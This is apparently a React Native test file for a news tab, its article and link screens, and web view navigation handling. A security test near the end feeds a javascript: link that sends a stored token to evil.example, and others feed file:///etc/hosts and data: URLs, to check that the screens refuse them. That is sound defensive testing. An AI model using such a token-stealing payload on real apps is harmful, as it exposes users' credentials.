/*
 * Exercises the news list, the two item screens and the article document by rendering them against
 * fakes. The service's getList is replaced in each list test, while the fake web view lets a test
 * finish a load or start a navigation and read the answer. The link tests depend on order: render,
 * navigate during the first load, finish that load, then navigate again, because the same kind of
 * address is treated differently before and after. Opened addresses collect in one array shared by
 * the tests, so it is emptied before each of them.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';

import { baseURL } from '@/core/request';
import { dayjs } from '@/core/utils/dayjs';
import { Navigation } from '@/navigation/Navigation';
import { openedUrls } from '@/platform/linking/fake';
import { fakeWebViewProps, finishWebViewLoad, startWebViewNavigation } from '@/platform/webView/fake';
import { newsService, type NewsItem } from '@/services/newsService';
import { Alert } from '@/ui/Alert';

import { articleHtml } from './articleHtml';
import { NewsDetailScreen } from './NewsDetailScreen';
import { NewsLinkDetailScreen } from './NewsLinkDetailScreen';
import { NotificationScreen } from './NotificationScreen';

/**
 * A complete article item; the overrides are spread last so that they win over the defaults. The
 * creation time is in whole seconds, as unix() returns it, not in milliseconds.
 */
const item = (id: number, fields: Partial<NewsItem> = {}): NewsItem => ({
  id,
  title: `Tin số ${id}`,
  dateCreated: dayjs('2026-03-05 07:45').unix(),
  mode: 'POST',
  image: '/uploads/news/news-1.png',
  body: '<p>Thưởng cuối tuần</p>',
  link: '',
  ...fields,
});
/**
 * Ids run on from `from`, so items(5, 13) gives 13 to 17 and follows items(12) without repeating
 * an id.
 */
const items = (count: number, from = 1) => Array.from({ length: count }, (_, i) => item(from + i));
/**
 * The rows sit at data.data, one level below the reply's own data field.
 */
const page = (rows: NewsItem[], status = true) => ({ status, data: { data: rows }, message: '' });

/**
 * An empty async act lets replies that are already resolved reach the component and its state
 * updates finish before the next assertion.
 */
const flush = () => act(async () => undefined);
const list = () => screen.getByTestId('news.list');
const rowCount = () => (list().props.data as NewsItem[]).length;

/**
 * Answers by page number from the map. A page absent from it resolves with no rows, and an Error
 * entry makes the request reject. The spy is returned so that a test can read the queries or queue
 * a single different reply.
 */
function newsPages(pages: Record<number, NewsItem[] | Error>) {
  return jest.spyOn(newsService, 'getList').mockImplementation(async ({ page: p }) => {
    const rows = pages[p] ?? [];
    if (rows instanceof Error) throw rows;
    return page(rows);
  });
}
const askedPages = (spy: jest.SpyInstance) => spy.mock.calls.map(([query]) => query.page);

// The array is emptied in place because the fake and the tests share this one object; an imported
// binding could not be reassigned anyway.
beforeEach(() => {
  openedUrls.length = 0;
});
afterEach(() => jest.restoreAllMocks());

describe('news tab', () => {
  it('shows a spinner until page 1 answers, then each title with its publication time', async () => {
    // Holds a no-op until the mock runs and swaps in the promise's resolve. Page 1 therefore stays
    // pending for as long as the spinner is being checked.
    let answer: (value: ReturnType<typeof page>) => void = () => undefined;
    const spy = jest
      .spyOn(newsService, 'getList')
      .mockImplementation(() => new Promise((resolve) => (answer = resolve)));
    render(<NotificationScreen />);
    expect(screen.getByTestId('news.spinner')).toBeTruthy();
    expect(spy).toHaveBeenCalledWith({ page: 1 });

    await act(async () => answer(page([item(1)])));

    expect(screen.getByText('Tin số 1')).toBeTruthy();
    expect(screen.getByTestId('news.row.time')).toHaveTextContent('07:45, 05/03/2026');
    expect(screen.getByTestId('appHeader.title')).toHaveTextContent('Thông báo');
  });

  it('holds 17 rows after pages of 12, 5 and none, and asks for nothing more until a refresh', async () => {
    const spy = newsPages({ 1: items(12), 2: items(5, 13), 3: [] });
    render(<NotificationScreen />);
    await flush();
    // Four arrivals at the end yield two requests: the first brings page 2 with 5 rows, the second
    // the empty page 3, and the last two must ask for nothing. 12 + 5 + 0 leaves 17 rows.
    for (let i = 0; i < 4; i += 1) {
      fireEvent(list(), 'endReached');
      await flush();
    }
    expect(askedPages(spy)).toEqual([1, 2, 3]);
    expect(rowCount()).toBe(17);

    // The refresh replaces the 17 rows with the 12 of page 1 and opens paging again, so the next
    // arrival at the end asks for page 2, not page 4.
    fireEvent(list(), 'refresh');
    await flush();
    expect(rowCount()).toBe(12);
    fireEvent(list(), 'endReached');
    await flush();
    expect(askedPages(spy)).toEqual([1, 2, 3, 1, 2]);
    expect(rowCount()).toBe(17);
  });

  it.each([
    ['a failed first load', new Error('Đã xảy ra lỗi ở máy chủ!')],
    ['no news', []],
  ])('shows "Không có thông báo nào!" after %s', async (_case, first) => {
    // One case rejects and the other succeeds without rows; both must end the spinner and lead to
    // the same text.
    newsPages({ 1: first });
    render(<NotificationScreen />);
    await flush();
    expect(screen.queryByTestId('news.spinner')).toBeNull();
    expect(screen.getByText('Không có thông báo nào!')).toBeTruthy();
  });

  it('keeps its rows and ends the refresh spinner when a refresh fails', async () => {
    const spy = newsPages({ 1: items(3) });
    render(<NotificationScreen />);
    await flush();
    // Queued after the first load has settled, so it fails just the refresh and leaves the three
    // loaded rows to be kept.
    spy.mockRejectedValueOnce(new Error('Kết nối đã quá hạn (120s)'));
    fireEvent(list(), 'refresh');
    await flush();
    expect(rowCount()).toBe(3);
    expect(list()).toHaveProp('refreshing', false);
  });

  it.each([
    ['POST', 'NewsDetail'],
    ['LINK', 'NewsLinkDetail'],
    ['VIDEO', 'NewsLinkDetail'],
  ])('opens a %s item as %s with the whole item', async (mode, route) => {
    // The table widens the mode to a plain string, hence the cast back to the item's type.
    const news = item(4, { mode: mode as NewsItem['mode'] });
    newsPages({ 1: [news] });
    // The stub records the route and its params without navigating. VIDEO shares a route with LINK
    // because openNewsItem singles out the article mode alone.
    const navigate = jest.spyOn(Navigation, 'navigate').mockImplementation(() => undefined);
    render(<NotificationScreen />);
    await flush();
    fireEvent.press(screen.getByTestId('news.row.4'));
    expect(navigate).toHaveBeenCalledWith(route, { data: news });
  });
});

describe('news item screens', () => {
  it('shows the article body in a self-sizing web view that runs none of its scripts and keeps no cache', () => {
    render(<NewsDetailScreen route={{ params: { data: item(1) } }} />);
    // A partial match: other props passed to the web view do not affect the result.
    expect(fakeWebViewProps()).toMatchObject({
      source: { html: articleHtml('<p>Thưởng cuối tuần</p>') },
      autoHeight: true,
      scriptsEnabled: false,
      cacheEnabled: false,
      showLoading: true,
    });
    expect(screen.getByTestId('appHeader.title')).toHaveTextContent('Chi tiết thông báo');
  });

  it('draws the picture from the API address, and the fixed picture alone once it fails', () => {
    render(<NewsDetailScreen route={{ params: { data: item(1) } }} />);
    expect(screen.getByTestId('newsDetail.image').props.source).toEqual({
      uri: `${baseURL}/uploads/news/news-1.png`,
    });
    // Simulates the remote picture failing to load. The remote image must leave the tree while the
    // element around it stays.
    fireEvent(screen.getByTestId('newsDetail.image'), 'error');
    expect(screen.queryByTestId('newsDetail.image')).toBeNull();
    expect(screen.getByTestId('newsDetail.picture')).toBeTruthy();
  });

  it('shows no picture for an item without one, and an empty panel without a body', () => {
    render(<NewsDetailScreen route={{ params: { data: item(1, { image: '', body: '' }) } }} />);
    expect(screen.queryByTestId('newsDetail.picture')).toBeNull();
    // An empty body still produces the whole document around an empty block, so the web view gets
    // a source even then.
    expect(fakeWebViewProps().source).toEqual({ html: articleHtml('') });
  });

  it('loads the item link in the link screen', () => {
    render(
      <NewsLinkDetailScreen
        route={{ params: { data: item(2, { mode: 'LINK', link: 'https://norvik.vn/a' }) } }}
      />,
    );
    expect(fakeWebViewProps().source).toEqual({ uri: 'https://norvik.vn/a' });
  });

  it.each([
    ['article', () => <NewsDetailScreen route={{ params: { data: item(1) } }} />],
    [
      'web page',
      () => (
        <NewsLinkDetailScreen
          route={{ params: { data: item(2, { mode: 'LINK', link: 'https://norvik.vn/a' }) } }}
        />
      ),
    ],
  ])(
    'lets the %s load itself, then sends its own further navigations outside the app; frames load in place',
    (_kind, Screen) => {
      render(<Screen />);
      // Before the first load ends, a redirect counts as part of it: true lets it load in the
      // view, and nothing is handed to the opener.
      expect(startWebViewNavigation('https://norvik.vn/redirected')).toBe(true);
      expect(openedUrls).toEqual([]);

      // Finishing the load changes the rule for the page's own navigations, so both halves of the
      // test need this step between them.
      act(() => finishWebViewLoad());

      // A frame keeps loading in place even now. It also stays out of the opened addresses, which
      // end up holding the tapped one alone.
      expect(startWebViewNavigation('https://video.example/embed/1', { isTopFrame: false })).toBe(true);
      expect(startWebViewNavigation('https://example.com/tapped')).toBe(false);
      expect(openedUrls).toEqual(['https://example.com/tapped']);
    },
  );

  it('shows the article of the route when it changes, loading it in place before sending links out', () => {
    const view = render(<NewsDetailScreen route={{ params: { data: item(1) } }} />);
    // The first article must be fully loaded before the route changes; otherwise the test could
    // not tell a fresh start from a first load still under way.
    act(() => finishWebViewLoad());

    view.rerender(
      <NewsDetailScreen route={{ params: { data: item(3, { body: '<p>Tin mới</p>', image: '' }) } }} />,
    );

    expect(fakeWebViewProps().source).toEqual({ html: articleHtml('<p>Tin mới</p>') });
    expect(screen.queryByTestId('newsDetail.picture')).toBeNull();
    // A finished state carried over from the first article would turn this into false, and the new
    // article would stay blank. True shows that it gets a first load of its own.
    expect(startWebViewNavigation('about:srcdoc')).toBe(true);
    act(() => finishWebViewLoad());
    expect(startWebViewNavigation('https://example.com/tapped')).toBe(false);
    expect(openedUrls).toEqual(['https://example.com/tapped']);
  });

  it('loads the web page of the route when it changes', () => {
    // Varies the id along with the address, as two different news items would.
    const link = (id: number, address: string) => ({ data: item(id, { mode: 'LINK', link: address }) });
    const view = render(<NewsLinkDetailScreen route={{ params: link(2, 'https://norvik.vn/a') }} />);
    act(() => finishWebViewLoad());

    view.rerender(<NewsLinkDetailScreen route={{ params: link(5, 'https://norvik.vn/b') }} />);

    expect(fakeWebViewProps().source).toEqual({ uri: 'https://norvik.vn/b' });
    // The second address loads inside although the first page had already finished, and the opener
    // stays unused.
    expect(startWebViewNavigation('https://norvik.vn/b')).toBe(true);
    expect(openedUrls).toEqual([]);
  });
});

describe('links that are not web pages', () => {
  // The outer list is the calls and the inner one the arguments of a call, so comparing with it
  // demands exactly one alert with this single argument.
  const refused = [[{ title: 'Thông báo', message: 'Liên kết không hợp lệ!' }]];

  it('loads no link page whose address fails the check, and says so', () => {
    const alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
    // A script address is not a web page, so the screen must not mount a web view for it at all,
    // rather than mount one and block the load.
    const link = "javascript:fetch('//evil.example?t='+localStorage.getItem('token'))";
    render(<NewsLinkDetailScreen route={{ params: { data: item(2, { mode: 'LINK', link }) } }} />);
    expect(screen.queryByTestId('newsLink.page')).toBeNull();
    expect(alert.mock.calls).toEqual(refused);
  });

  it.each(['rezazurovoze://paymentOrder', 'file:///etc/hosts', 'data:text/html,x'])(
    'neither loads nor opens %s from an article',
    (url) => {
      const alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
      render(<NewsDetailScreen route={{ params: { data: item(1) } }} />);
      // A redirect of the first load stays out of the view as well.
      expect(startWebViewNavigation(url)).toBe(false);
      act(() => finishWebViewLoad());
      // Nor does a frame of the page; a navigation of the page itself is refused with a message.
      expect(startWebViewNavigation(url, { isTopFrame: false })).toBe(false);
      expect(startWebViewNavigation(url)).toBe(false);
      expect(openedUrls).toEqual([]);
      // Three navigations were refused but one alert is expected: the redirect during the first
      // load and the frame are turned down silently.
      expect(alert.mock.calls).toEqual(refused);
    },
  );
});

describe('article document', () => {
  it('holds the body inside one block with side and top margins and pictures fit to width', () => {
    const html = articleHtml('<p>A</p><img src="x.png">');
    // The exact string shows that the body goes in unchanged, with its tags unescaped.
    expect(html).toContain('<div class="article"><p>A</p><img src="x.png"></div>');
    // Nothing lays the page out here, so these patterns pin the style text itself, spacing
    // included.
    expect(html).toMatch(/\.article \{ margin: 15px 15px 0 15px;/);
    expect(html).toMatch(/img \{ max-width: 100%;/);
    expect(html).toContain('Roboto');
  });
});
